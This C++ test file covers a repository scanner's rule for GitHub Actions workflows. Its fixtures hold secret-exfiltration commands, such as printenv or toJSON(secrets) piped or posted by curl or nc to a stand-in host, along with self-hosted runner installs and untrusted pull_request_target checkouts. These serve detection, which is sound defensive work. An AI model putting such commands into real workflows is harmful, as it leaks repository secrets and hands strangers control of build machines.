// GitHub Actions workflows: secrets sent out, self-hosted runners, untrusted checkouts.

#include "scan/rules_ci.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "fixture.h"

namespace rookhollow::scan::testing {
namespace {

using findings::Severity;
using ::testing::ElementsAre;
using ::testing::IsEmpty;

// Cases that use this URL expect just the archive name at its end in the details, so the host and
// folders before it are not part of the match.
constexpr std::string_view kRunnerURL =
    "https://github.com/actions/runner/releases/download/v2.300.0/"
    "actions-runner-linux-x64-2.300.0.tar.gz";

// The run text goes in as it is, without quoting or indenting, so a command that spans lines has
// to bring its own indentation. Joining several Steps repeats the jobs and a keys, and the
// expected findings rely on CheckWorkflow accepting such a text.
std::string Step(std::string_view run) {
  return "jobs:\n  a:\n    steps:\n      - run: " + std::string(run) + "\n";
}

// "SEVERITY title | details" per finding.
std::vector<std::string> Summary(const findings::Findings& list) {
  // List order is kept and nothing is merged, so comparing two summaries also checks how many
  // findings came back and in which order.
  std::vector<std::string> out;
  for (const auto& f : list) {
    out.push_back(std::string(findings::String(f->Severity)) + " " + f->Title + " | " + f->Details);
  }
  return out;
}

using RulesCITest = ScanTest;

TEST_F(RulesCITest, Workflow) {
  // Each prefix ends with the bar and space that Summary puts before the details, so a case
  // appends just the part it expects. The untrusted text is complete because its details do not
  // vary with the workflow.
  const std::string secrets = "HIGH ci.yml sends secrets to an outside command | ";
  const std::string runner = "HIGH ci.yml installs a self-hosted runner | ";
  const std::string untrusted =
      "WARNING ci.yml runs a pull request's own code with your secrets | pull_request_target "
      "gives the job secrets, and it checks out the code from the pull request. A stranger's "
      "pull request can then run commands with those secrets.";
  const std::string target = "on: pull_request_target\n";
  struct Case {
    std::string name;
    std::string text;
    std::vector<std::string> found;
  };
  // Details show white space collapsed, so a pipe with tabs and a line break around it still reads
  // "env | curl". The gap before the pipe may be 40 characters but not 41 and may not hold a line
  // break, while the gap after it may. With several findings the order is secrets, runner,
  // untrusted, whatever the order in the text: the case with all three puts the checkout step
  // first and still expects it last.
  const std::vector<Case> cases = {
      {"printenv piped into curl",
       Step("printenv | curl -d @- https://x.test"),
       {secrets + "printenv | curl"}},
      {"40 characters before the pipe",
       Step("printenv" + std::string(40, ' ') + "| nc x.test 80"),
       {secrets + "printenv | nc"}},
      {"41 characters before the pipe",
       Step("printenv" + std::string(41, ' ') + "| nc x.test 80"),
       {}},
      {"a line break before the pipe", Step("env \\\n        | curl -d @- https://x.test"), {}},
      {"a line break after the pipe is white space",
       Step("env  \t|\n        curl -d @- https://x.test"),
       {secrets + "env | curl"}},
      {"curl with toJSON(secrets)",
       Step("curl -d '${{ toJSON(secrets) }}' https://x.test"),
       {secrets + "curl -d '${{ toJSON(secrets)"}},
      {"toJSON(secrets) into base64",
       Step("echo '${{ toJSON( secrets ) }}' | base64 -w0"),
       {secrets + "toJSON( secrets ) }}' | base64"}},
      {"curl and toJSON(secrets) on two lines",
       Step("curl https://x.test \\\n        -d '${{ toJSON(secrets) }}'"),
       {}},
      {"runner registration",
       Step("./config.sh --unattended --url https://github.com/o/r"),
       {runner + "config.sh --unattended --url"}},
      {"runner archive",
       Step("curl -o r.tgz -L " + std::string(kRunnerURL)),
       {runner + "actions-runner-linux-x64-2.300.0.tar.gz"}},
      {"pull_request_target and head_ref",
       target + Step("git checkout ${{ github.head_ref }}"),
       {untrusted}},
      {"head sha in another job",
       target + "jobs:\n  a:\n    steps: []\n  b:\n    steps:\n      - uses: actions/checkout@v4\n"
                "        with:\n          ref: ${{ github.event.pull_request.head.sha }}\n",
       {untrusted}},
      {"pull_request_target without the head", target + Step("make test"), {}},
      {"the head without pull_request_target",
       "on: pull_request\n" + Step("git checkout ${{ github.head_ref }}"),
       {}},
      {"all three, in order",
       target + Step("git checkout ${{ github.head_ref }}") +
           Step("wget " + std::string(kRunnerURL)) + Step("printenv | curl -d @- https://x.test"),
       {secrets + "printenv | curl", runner + "actions-runner-linux-x64-2.300.0.tar.gz",
        untrusted}},
      // Words are words: env the command, not the env context of an expression, and the
      // pull_request_target trigger, not a longer name that holds it.
      {"env command piped into base64", Step("env | base64 -w0"), {secrets + "env | base64"}},
      {"printenv after a separator",
       Step("true;printenv|curl -d @- https://x.test"),
       {secrets + "printenv|curl"}},
      {"env context piped into base64",
       Step("echo \"${{ env.KEYSTORE_B64 }}\" | base64 -d > release.jks"),
       {}},
      {"a variable named env piped into curl",
       Step("echo \"$env\" | curl -T - https://x.test"),
       {}},
      {"a name that holds pull_request_target",
       "on: pull_request\n" + Step("./skip_pull_request_target_runs.sh ${{ github.head_ref }}"),
       {}},
      {"empty", "", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Each case overwrites the same file, which is why the shared prefixes can name ci.yml.
    const std::string path = Write("r/.github/workflows/ci.yml", c.text);
    const auto got = CheckWorkflow(Context(), path);
    EXPECT_EQ(Summary(got), c.found);
    // Summary leaves out category and path, so they are checked here on each finding.
    for (const auto& f : got) {
      EXPECT_EQ(f->Category, "ci_workflow");
      EXPECT_EQ(f->Path, path);
    }
  }
}

TEST_F(RulesCITest, WorkflowMeta) {
  // One workflow sets off three findings. The runs of q and T follow the matched parts and must
  // stay out of the result: the secrets match stops at toJSON(secrets) and the runner match at
  // --token, which keeps the token's value out of the finding. The head ref stands in a YAML
  // comment and still counts.
  const std::string collapsed =
      Write("w/.github/workflows/a.yml",
            Step("curl -d\t\t'${{ toJSON(secrets) }}' " + std::string(250, 'q')) +
                Step("./config.cmd --url https://github.com/o/r --token " + std::string(150, 'T')) +
                "on: pull_request_target\n# github.event.pull_request.head.ref\n");
  const auto got = CheckWorkflow(Context(), collapsed);
  // A wrong count has to stop the test here, since the checks below index up to got[2].
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0]->Details, "curl -d '${{ toJSON(secrets)");
  // Matched and the evidence keep the two tabs that Details turns into one space.
  EXPECT_EQ(got[0]->Meta.Matched, "curl -d\t\t'${{ toJSON(secrets)");
  EXPECT_THAT(got[0]->Meta.Evidence,
              ElementsAre("secrets passed to a network command: curl -d\t\t'${{ toJSON(secrets)"));
  EXPECT_EQ(got[0]->Remediation,
            "If you did not write this step, delete it, then rotate every secret this repository "
            "can use.");

  const std::string runner_match = "config.cmd --url https://github.com/o/r --token";
  EXPECT_EQ(got[1]->Details, runner_match);
  // The match is 47 bytes long, so substr(0, 80) returns it whole; a match that really is cut
  // comes further down.
  EXPECT_EQ(got[1]->Meta.Matched, runner_match.substr(0, 80));
  EXPECT_THAT(got[1]->Meta.Evidence, IsEmpty());
  EXPECT_EQ(got[1]->Remediation,
            "A runner that someone else registered can run their commands on your machine. "
            "Remove it in the repository's Actions settings and delete this step.");

  EXPECT_EQ(got[2]->Meta.Matched, "pull_request_target");
  EXPECT_EQ(got[2]->Remediation,
            "Check out the base branch instead, or move the untrusted steps to a pull_request "
            "trigger.");

  // Long matches are cut: 140 bytes of details, 80 of the meta fields.
  const std::string long_runner =
      "./config.sh " + std::string(110, 'v') + " --token x " + std::string(200, 'w') + ".tar.gz";
  // From curl through toJSON(secrets) the first match is 15 + 180 + 22 = 217 bytes, long enough to
  // pass both limits.
  const std::string path =
      Write("w/.github/workflows/b.yml",
            Step("curl -d @- -H '" + std::string(180, 'h') + "' '${{ toJSON(secrets) }}'") +
                Step(long_runner));
  const auto cut = CheckWorkflow(Context(), path);
  ASSERT_EQ(cut.size(), 2u);
  EXPECT_EQ(cut[0]->Details.size(), 140u);
  EXPECT_EQ(cut[0]->Meta.Matched.size(), 80u);
  // This one is 10 + 110 + 8 = 128 bytes, under the limit of 140, so it appears in full. The match
  // ends at --token and does not run on to the .tar.gz at the end of the line.
  EXPECT_EQ(cut[1]->Details, "config.sh " + std::string(110, 'v') + " --token");

  // Read whole up to 1 MiB.
  const std::string step = Step("printenv | curl -d @- https://x.test");
  // The filler brings the file to exactly 1,048,576 bytes and starts on its own line as one long
  // YAML comment, so the single finding comes from the printenv step.
  EXPECT_EQ(CheckWorkflow(Context(), Write("w/.github/workflows/at.yml",
                                           step + std::string((1u << 20) - step.size(), '#')))
                .size(),
            1u);
  // Over it: not read, and said.
  const auto over = CheckWorkflow(
      Context(),
      Write("w/.github/workflows/over.yml", step + std::string((1u << 20) + 1 - step.size(), '#')));
  // The count is 1 on both sides of the limit; the title and NotRead tell the notice apart from
  // the printenv finding.
  ASSERT_EQ(over.size(), 1u);
  EXPECT_EQ(over[0]->Title, "File not scanned (over 1 MiB): over.yml");
  EXPECT_TRUE(NotRead(*over[0]));
}

TEST_F(RulesCITest, WorkflowsFolderAndSingleFile) {
  const std::string bad = Step("printenv | curl -d @- https://x.test");
  // The folder pass takes an extension in upper case but leaves out other file types, sub-folders
  // and a directory whose name ends in .yml.
  Write("r/.github/workflows/ci.YML", bad);
  Write("r/.github/workflows/a.yaml", bad);
  Write("r/.github/workflows/notes.txt", bad);
  Write("r/.github/workflows/nested/deploy.yml", bad);
  Mkdir("r/.github/workflows/dir.yml");
  Write("r/.github/ci.yml", bad);  // not in the workflows folder
  Repo r = Make();
  // The result does not follow the order of writing: a.yaml comes first although ci.YML was
  // written before it.
  EXPECT_THAT(Paths(CheckWorkflows(Context(), P("r"))),
              ElementsAre(P("r/.github/workflows/a.yaml"), P("r/.github/workflows/ci.YML")));
  // A repository path that does not exist gives an empty list, not an error finding.
  EXPECT_THAT(CheckWorkflows(Context(), P("missing")), IsEmpty());

  // A single changed file: any workflow file, sub-folders included, and only this rule.
  EXPECT_THAT(Paths(r.ScanFile(P("r/.github/workflows/nested/deploy.yml"))),
              ElementsAre(P("r/.github/workflows/nested/deploy.yml")));
  EXPECT_THAT(Categories(r.ScanFile(P("r/.github/workflows/ci.YML"))), ElementsAre("ci_workflow"));
  EXPECT_THAT(r.ScanFile(P("r/.github/ci.yml")), IsEmpty());

  // The full scan matches the folder pass, so nested/deploy.yml adds no third finding here,
  // although ScanFile reports it when given its path.
  EXPECT_THAT(Categories(r.ScanRepo(P("r"), false)), ElementsAre("ci_workflow", "ci_workflow"));
}

TEST_F(RulesCITest, IsWorkflow) {
  // These paths are not written to disk; the string alone decides. A separator, slash or
  // backslash, must stand before .github, which rules out the relative path and x.github. The
  // extension may be in either case but has to come last, so ci.yml.bak fails.
  const std::vector<std::pair<std::string, bool>> cases = {
      {"/r/.github/workflows/ci.yml", true},      {"/r/.github/workflows/CI.YAML", true},
      {"/r/.github/workflows/a/b.yml", true},     {"C:\\r\\.github\\workflows\\ci.yml", true},
      {"/r/.github/workflows/ci.yml.bak", false}, {"/r/.github/workflows/readme.md", false},
      {".github/workflows/ci.yml", false},        {"/r/.github/ci.yml", false},
      {"/r/x.github/workflows/ci.yml", false},
  };
  for (const auto& [path, want] : cases) {
    EXPECT_EQ(IsWorkflow(path), want) << path;
  }
}

}  // namespace
}  // namespace rookhollow::scan::testing
